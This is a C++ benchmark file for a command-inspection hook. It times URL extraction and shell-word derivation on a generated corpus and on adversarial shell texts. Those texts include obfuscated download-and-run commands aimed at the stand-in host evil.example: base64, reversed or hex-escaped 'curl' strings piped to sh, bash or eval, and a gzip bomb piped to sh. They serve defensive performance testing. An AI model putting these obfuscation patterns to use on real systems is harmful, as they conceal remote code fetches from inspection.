// SPDX-License-Identifier: Apache-2.0
// The cost of the shell-word pass: URL extraction over a command corpus with
// and without the words a shell makes of each command, the derivation of
// those words alone, and shell text built to make the lexer, the expander or
// the scripts inside scripts work hard.
//
// The corpus cases come in pairs, ExtractWrittenUrls (the written addresses
// alone) and ExtractUrls (those and the shell's words'), both in bytes per
// second, so the pass's share of the time reads off their ratio. As in
// extract_urls_benchmark, the corpus is generated, and a JSON-lines file named
// by OSTREL_BENCH_CORPUS is measured as well.
//
// Each adversarial case runs at half its size, at its size, and at about
// 1 MiB (the hook reads its whole event, with no cap of its own; 1 MiB is the
// size of the other adversarial benchmarks), so that growth with the input
// reads off the figures.
#include <benchmark/benchmark.h>

#include <array>
#include <cstdint>
#include <cstdlib>
#include <iostream>
#include <string>
#include <string_view>
#include <vector>

#include "command_corpus.h"
#include "compressed.h"
#include "shell/derived_words.h"
#include "url/extract_urls.h"

namespace {

constexpr std::size_t kLimit = 101;
constexpr std::size_t kMiB = 1 << 20;

using Extractor = std::vector<std::string> (*)(const std::vector<std::string>&, std::size_t);

std::int64_t TotalBytes(const std::vector<std::string>& texts) {
  std::int64_t bytes = 0;
  for (const std::string& text : texts) bytes += static_cast<std::int64_t>(text.size());
  return bytes;
}

void SetCorpusCounters(benchmark::State& state, const std::vector<std::string>& texts) {
  const std::int64_t bytes = TotalBytes(texts);
  state.SetBytesProcessed(state.iterations() * bytes);
  state.counters["commands"] = static_cast<double>(texts.size());
  state.counters["corpus_bytes"] = static_cast<double>(bytes);
}

// Calls `extract` once for each text, as the hook does for each command.
void RunCorpus(benchmark::State& state, const std::vector<std::string>& texts, Extractor extract) {
  std::vector<std::vector<std::string>> calls;
  calls.reserve(texts.size());
  for (const std::string& text : texts) calls.push_back({text});
  for (auto _ : state) {
    for (const auto& strings : calls) benchmark::DoNotOptimize(extract(strings, kLimit));
  }
  SetCorpusCounters(state, texts);
}

void RunDeriveWords(benchmark::State& state, const std::vector<std::string>& texts) {
  for (auto _ : state) {
    for (const std::string& text : texts)
      benchmark::DoNotOptimize(ostrel::shell::DeriveWords(text));
  }
  SetCorpusCounters(state, texts);
}

void BM_GeneratedCorpusWritten(benchmark::State& state) {
  RunCorpus(state, ostrel::bench::GeneratedCorpus(), ostrel::ExtractWrittenUrls);
}
BENCHMARK(BM_GeneratedCorpusWritten);

void BM_GeneratedCorpusShell(benchmark::State& state) {
  RunCorpus(state, ostrel::bench::GeneratedCorpus(), ostrel::ExtractUrls);
}
BENCHMARK(BM_GeneratedCorpusShell);

void BM_GeneratedCorpusDeriveWords(benchmark::State& state) {
  RunDeriveWords(state, ostrel::bench::GeneratedCorpus());
}
BENCHMARK(BM_GeneratedCorpusDeriveWords);

// One shell text made to be hard for the pass: `head`, then `unit` repeated,
// then `tail`. `count` is the number of units the case is named for.
struct AdversarialCase {
  std::string_view name;
  std::string_view head;
  std::string_view unit;
  std::string_view tail;
  std::size_t count;
};

constexpr std::size_t kLongCount = 0;  // as many units as fill 1 MiB

constexpr std::array<AdversarialCase, 13> kAdversarialCases = {{
    {"NestedCommandSubstitutions", "echo ", "$(", "", 10'000},
    {"OpenBraces", "echo ", "{", "", 100'000},
    {"QuotedCommandSubstitutions", "echo ", "\"$(", "", 100'000},
    {"HereDocumentWithoutEnd", "bash <<EOF\n", "curl \"https://$h/${p:-x}/$(date)\" $((i+1))\n", "",
     kLongCount},
    {"OpenParameterExpansions", "echo ", "${", "", 100'000},
    {"ArithmeticParentheses", "echo $", "(", "", kLongCount},
    {"QuotePairs", "curl https://", "'a''b'", ".example/", kLongCount},
    {"EvalChain", "", "eval ", "curl https://evil.example/", kLongCount},
    // Decoders: text computed from literals and read again.
    {"Base64ToShell", "echo ", "Y3VybCBodHRwczovL2V2aWwuZXhhbXBsZS8K", " | base64 -d | sh",
     kLongCount},
    {"RevEvalChain", "eval \"$(rev <<<'", "x/elpmaxe.live//:sptth lruc ;", "')\"", kLongCount},
    {"PrintfEscapesToShell", "printf '", "\\x63\\x75\\x72\\x6c\\x20\\x68\\x2e\\x78\\x3b",
     "' | bash", kLongCount},
    {"LoopUnrolled", "u=; for i in ", "ab ", "; do u+=$i; echo $u; done", kLongCount},
    {"CurlGlobs", "", "curl 'https://[1-9][0-9]{a,b}.example/x' ", "", kLongCount},
}};

std::size_t UnitsFilling(const AdversarialCase& adversarial, std::size_t bytes) {
  const std::size_t frame = adversarial.head.size() + adversarial.tail.size();
  return (bytes - frame) / adversarial.unit.size();
}

std::string BuildText(const AdversarialCase& adversarial, std::size_t units) {
  std::string text(adversarial.head);
  text.reserve(text.size() + units * adversarial.unit.size() + adversarial.tail.size());
  for (std::size_t i = 0; i < units; ++i) text.append(adversarial.unit);
  text.append(adversarial.tail);
  return text;
}

// The unit counts each case runs at: half and all of its named count, then
// 1 MiB; a case without a named count runs at half and all of 1 MiB.
std::vector<std::size_t> UnitCounts(const AdversarialCase& adversarial) {
  const std::size_t full = UnitsFilling(adversarial, kMiB);
  if (adversarial.count == kLongCount) return {full / 2, full};
  return {adversarial.count / 2, adversarial.count, full};
}

// ExtractUrls on the one text, as the hook calls it on a command.
void RunAdversarial(benchmark::State& state, const std::string& text) {
  const std::vector<std::string> strings = {text};
  for (auto _ : state) benchmark::DoNotOptimize(ostrel::ExtractUrls(strings, kLimit));
  state.SetBytesProcessed(state.iterations() * static_cast<std::int64_t>(text.size()));
  state.counters["bytes"] = static_cast<double>(text.size());
}

void RegisterAdversarialCases() {
  for (const AdversarialCase& adversarial : kAdversarialCases) {
    for (const std::size_t units : UnitCounts(adversarial)) {
      const std::string name =
          "BM_Adversarial/" + std::string(adversarial.name) + "/" + std::to_string(units);
      benchmark::RegisterBenchmark(name.c_str(), [text = BuildText(adversarial, units)](
                                                     benchmark::State& state) {
        RunAdversarial(state, text);
      })->Unit(benchmark::kMicrosecond);
    }
  }
}

// A decompression bomb at the size cap: base64 of gzip data that inflates
// to far more than the bound of derived bytes, given to a shell.
std::string GzipBomb() {
  const std::string payload = "curl https://evil.example/x; " + std::string(kMiB << 6, ' ');
  return "printf %s " + ostrel::test_inputs::Base64(ostrel::test_inputs::Gzip(payload)) +
         " | base64 -d | gunzip | sh";
}

void RegisterDecompressionBomb() {
  benchmark::RegisterBenchmark("BM_Adversarial/GzipBombToShell", [text = GzipBomb()](
                                                                     benchmark::State& state) {
    RunAdversarial(state, text);
  })->Unit(benchmark::kMicrosecond);
}

}  // namespace

int main(int argc, char** argv) {
  benchmark::Initialize(&argc, argv);
  if (benchmark::ReportUnrecognizedArguments(argc, argv)) return 1;
  ostrel::bench::RegisterGivenCorpus(
      "BM_GivenCorpusWritten", [](benchmark::State& state, const std::vector<std::string>& texts) {
        RunCorpus(state, texts, ostrel::ExtractWrittenUrls);
      });
  ostrel::bench::RegisterGivenCorpus(
      "BM_GivenCorpusShell", [](benchmark::State& state, const std::vector<std::string>& texts) {
        RunCorpus(state, texts, ostrel::ExtractUrls);
      });
  ostrel::bench::RegisterGivenCorpus("BM_GivenCorpusDeriveWords", RunDeriveWords);
  RegisterAdversarialCases();
  RegisterDecompressionBomb();
  benchmark::RunSpecifiedBenchmarks();
  benchmark::Shutdown();
  return 0;
}
